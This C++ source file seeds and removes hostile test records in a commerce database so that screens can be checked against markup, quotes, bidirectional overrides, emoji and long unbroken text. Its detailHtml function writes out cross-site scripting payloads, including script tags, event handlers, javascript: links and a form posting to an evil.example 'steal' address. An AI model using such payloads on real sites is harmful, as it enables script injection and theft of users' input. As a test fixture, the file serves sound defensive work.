/*
 * Builds a small set of records whose texts come from hostileText and hostileLongText, so screens
 * can be checked against markup, quotes, bidirectional controls, non-BMP characters and long
 * unbroken runs. The set is two malls, a warehouse, two products with options and channel prices,
 * three orders with claims, and a job. seedHostile runs everything in one transaction after first
 * calling removeHostile, so a second run replaces the records instead of colliding with their ids.
 * removeHostile finds them by the HX id prefix and by the two fixed mall names.
 */
#include "devcloud/seed/hostile.h"

#include <array>

#include "devcloud/orders/order_store.h"
#include "devcloud/products/codes.h"
#include "devcloud/server/api.h"
#include "util/strings.h"

namespace devcloud {

namespace {

// Every id starts with this, so the records can be found and taken out again.
constexpr std::string_view kIdPrefix = "HX";

// The label goes first, so each field's text starts with a readable word naming the field before
// the hostile part.
std::string label(std::string_view text, std::string_view suffix) { return std::string(text) + std::string(suffix); }

// Mall names are keys of orders, prices and jobs, so they are fixed texts rather than built per row.
std::string markupMall() { return hostileText("악성몰"); }
// Both helpers return the same text on every call, which is what lets removeHostile match these
// malls and their orders, prices and jobs by name.
std::string longMall() { return hostileLongText("긴몰이름"); }

// Several script vectors: most write window.__hostile when run, while the form and meta tags point
// elsewhere. A long unbroken paragraph closes the HTML.
std::string detailHtml() {
  return "<h1>상세페이지 <script>window.__hostile=1;alert('hostile')</script></h1>"
         R"js(<img src=x onerror="window.__hostile=1;alert('hostile')">)js"
         R"(<a href="javascript:window.__hostile=1">javascript 링크</a>)"
         R"(<form action="https://evil.example/steal"><input name="q"><button>보내기</button></form>)"
         R"(<iframe src="javascript:window.__hostile=1"></iframe>)"
         R"(<meta http-equiv="refresh" content="0;url=https://evil.example/">)"
         R"(<svg onload="window.__hostile=1"></svg>)"
         "<p>" + hostileLongText("설명") + "</p>";
}

void seedMalls(Db& db, HostileSummary& sum) {
  // Both hostile malls share the same hostile field texts, an empty key, AUTH_REQUIRED and
  // WEB_SESSION.
  for (const auto& name : {markupMall(), longMall()}) {
    db.run("INSERT INTO malls (m_name, scm_name, mid, mapikey, m_type, m_ratio, m_stock_type, sync_status, sync_method, "
           "error_reason, action_guide) VALUES (?, ?, ?, '', ?, 100, 1, 'AUTH_REQUIRED', 'WEB_SESSION', ?, ?)",
           {name, hostileLongText("SCM"), hostileText("HXmid"), hostileText("유형"), hostileText("오류사유"),
            hostileLongText("조치안내")});
    ++sum.malls;
  }
}

void seedWarehouse(Db& db, HostileSummary& sum) {
  // The code HXWH matches removeHostile's HX% pattern and is the warehouse_code that seedProducts
  // gives both products.
  db.run("INSERT INTO warehouses VALUES (?, ?, ?, 'MANUAL_EXCEL', '10:30', ?, ?, 99)",
         {std::string(kIdPrefix) + "WH", hostileText("창고"), hostileLongText("시스템"), hostileText("-H"),
          hostileLongText("비고")});
  ++sum.warehouses;
}

void seedProducts(Db& db, std::time_t now, HostileSummary& sum) {
  const std::array<std::string, 2> names{hostileText("상품명"), hostileLongText("상품명")};
  for (std::size_t i = 0; i < names.size(); ++i) {
    // Gives HX26-0001 and HX26-0002. seedOrders builds the same product codes with %04d, so both
    // formats must stay in step.
    const std::string gid = util::format("%s26-%04zu", std::string(kIdPrefix).c_str(), i + 1);
    db.run("INSERT INTO products (gid, gmodel, gbrand, gname, price_retail, price_selling, price_cost, warehouse_code, "
           "state, photo_path, desc_html, category_code, reg_day, sold_30d) "
           "VALUES (?, ?, ?, ?, 39000, 29000, 12000, ?, 'Y', ?, ?, ?, ?, 7)",
           {gid, hostileText("모델"), i == 0 ? hostileText("브랜드") : hostileLongText("브랜드"), names[i],
            std::string(kIdPrefix) + "WH", std::string("javascript:window.__hostile=1"), detailHtml(),
            hostileText("분류"), wireDate(now)});
    // The first option holds 5 in stock and the second 0, so one product shows a sold-out option
    // with a long name.
    const std::array<std::pair<std::string, std::int64_t>, 2> options{{{hostileText("옵션"), 5}, {hostileLongText("옵션"), 0}}};
    int position = 0;
    for (const auto& [option, stock] : options) {
      ++position;
      // Option ids add a two-digit position to the product id, for example HX26-0001-02.
      db.run("INSERT INTO product_options (goid, gid, goname, goption, barcode, stock, position) VALUES (?, ?, ?, ?, ?, ?, ?)",
             {util::format("%s-%02d", gid.c_str(), position), gid, hostileText("색상"), option, nextBarcode(db), stock,
              position});
    }
    // Each product gets a 27000 price in both hostile malls; removeHostile clears these rows by
    // gid or by mall name.
    for (const auto& mall : {markupMall(), longMall()}) {
      db.run("INSERT INTO channel_prices VALUES (?, ?, 27000, ?)", {gid, mall, wireTime(now)});
    }
    ++sum.products;
  }
}

// Three orders, one per status, with ids made of today's date and HX0001 to HX0003; removeHostile
// matches them with the pattern %-HX%.
void seedOrders(Db& db, std::time_t now, HostileSummary& sum) {
  const std::array<const char*, 3> statuses{"NEW", "SHIPPED", "CANCELLED"};
  const std::string date = wireDate(now);
  const std::string day = date.substr(0, 4) + date.substr(5, 2) + date.substr(8, 2);
  for (std::size_t i = 0; i < statuses.size(); ++i) {
    NewOrder o;
    o.orderId = util::format("%s-%s%04zu", day.c_str(), std::string(kIdPrefix).c_str(), i + 1);
    o.mallOrderId = hostileText("주문번호");
    // Only the SHIPPED order (i == 1) uses the long mall name; the other two use the markup mall.
    o.mallName = i == 1 ? longMall() : markupMall();
    // A few minutes old, so the newest-first lists show them at the top.
    o.orderTime = wireTime(now - 60 * static_cast<std::time_t>(i + 1));
    o.buyerName = hostileText("구매자");
    o.receiverName = hostileLongText("수령인");
    o.receiverPhone = hostileText("010");
    o.receiverAddr = hostileLongText("주소");
    o.status = statuses[i];
    o.memo = hostileLongText("메모");
    if (o.status == "SHIPPED") {
      o.courierCode = hostileText("택배");
      o.trackingNumber = hostileLongText("송장");
      o.shippedAt = wireTime(now - 30);
    }
    for (int line = 1; line <= 2; ++line) {
      NewOrderItem item;
      item.productCode = util::format("%s26-%04d", std::string(kIdPrefix).c_str(), line);
      item.productName = line == 1 ? hostileText("상품명") : hostileLongText("상품명");
      item.optionName = line == 1 ? hostileText("옵션") : hostileLongText("옵션");
      item.unitPrice = 29000;
      o.totalAmount += item.unitPrice;
      o.items.push_back(std::move(item));
    }
    o.mode = "PROD";
    o.source = "SEED";
    // The order counts only when insertOrder stores it, while the claim below is inserted in
    // either case.
    if (insertOrder(db, o)) ++sum.orders;
    // Only the cancelled order gets a plain CANCEL type, and only the first order a plain RECEIVED
    // status; every other claim carries hostile text in those fields.
    const std::string claimType = i == 2 ? "CANCEL" : hostileText("클레임");
    db.run("INSERT INTO claims VALUES (?, ?, ?, ?, ?, ?, ?, ?)",
           {util::format("CLM-%s%04zu", std::string(kIdPrefix).c_str(), i + 1), o.orderId, o.mallName, o.buyerName,
            claimType, hostileLongText("사유"), i == 0 ? std::string("RECEIVED") : hostileText("상태"),
            wireTime(now - 20)});
    ++sum.claims;
  }
}

void seedJob(Db& db, std::time_t now, HostileSummary& sum) {
  // The job type starts with HX, so removeHostile's LIKE on job_type finds it even without the
  // mall-name match.
  db.run("INSERT INTO jobs (job_type, mall_name, item_count, status, auth_channel, message, created_by, created_at) "
         "VALUES (?, ?, 3, 'COMPLETED', ?, ?, ?, ?)",
         {std::string(kIdPrefix) + hostileText("작업"), markupMall(), hostileText("채널"), hostileLongText("메시지"),
          hostileText("요청자"), wireTime(now - 10)});
  ++sum.jobs;
}

}  // namespace

std::string hostileText(std::string_view text) {
  // U+202E turns the rest of a line around where the text is not isolated; U+202C ends it.
  return label(text, std::string(kHostileMarkup) + R"( "큰따옴표" 'apos' `tick` &amp; )" +
                         "\u202E뒤집힌글자\u202C 😀𠀀");
}

// run.size() counts UTF-8 bytes: each step adds 19 bytes (three 3-byte syllables and ten ASCII
// characters), so the loop stops after 111 steps at 2,109 bytes, which is 1,443 characters.
std::string hostileLongText(std::string_view text) {
  std::string run;
  while (run.size() < 2100) run += "가나다ABCxyz0123";  // no space anywhere
  return label(text, run + "😀𠀀");
}

HostileSummary seedHostile(Db& db, std::time_t now) {
  // Removal and insertion share this transaction, so if the commit is never reached the whole
  // replacement is abandoned together.
  Db::Transaction tx(db);
  removeHostile(db);
  HostileSummary sum;
  seedMalls(db, sum);
  seedWarehouse(db, sum);
  seedProducts(db, now, sum);
  seedOrders(db, now, sum);
  seedJob(db, now, sum);
  tx.commit();
  return sum;
}

void removeHostile(Db& db) {
  Db::Transaction tx(db);
  // The pattern is HX%, matching every id built from kIdPrefix.
  const std::string like = std::string(kIdPrefix) + "%";
  const std::vector<Value> malls{markupMall(), longMall()};
  const std::string orderIds = "SELECT order_id FROM orders WHERE order_id LIKE ? OR mall_name IN (?, ?)";
  // Order ids start with the date, so the id pattern is %-HX%. Orders of either hostile mall are
  // included whatever their id.
  const std::vector<Value> orderParams{"%-" + like, malls[0], malls[1]};
  // Items and claims are deleted before the orders, because their subquery selects order ids from
  // the orders table, which must still hold them.
  db.run("DELETE FROM order_items WHERE order_id IN (" + orderIds + ")", orderParams);
  db.run("DELETE FROM claims WHERE claim_id LIKE ? OR order_id IN (" + orderIds + ")",
         {"CLM-" + like, orderParams[0], orderParams[1], orderParams[2]});
  db.run("DELETE FROM orders WHERE order_id IN (" + orderIds + ")", orderParams);
  db.run("DELETE FROM channel_prices WHERE gid LIKE ? OR mall_name IN (?, ?)", {like, malls[0], malls[1]});
  // Options go before their products, and channel prices were cleared above, so no row is left
  // naming a removed gid.
  db.run("DELETE FROM product_options WHERE gid LIKE ?", {like});
  db.run("DELETE FROM products WHERE gid LIKE ?", {like});
  db.run("DELETE FROM jobs WHERE job_type LIKE ? OR mall_name IN (?, ?)", {like, malls[0], malls[1]});
  db.run("DELETE FROM warehouses WHERE warehouse_code LIKE ?", {like});
  // Malls go last, after every order, price and job that names them.
  db.run("DELETE FROM malls WHERE m_name IN (?, ?)", {malls[0], malls[1]});
  tx.commit();
}

}  // namespace devcloud
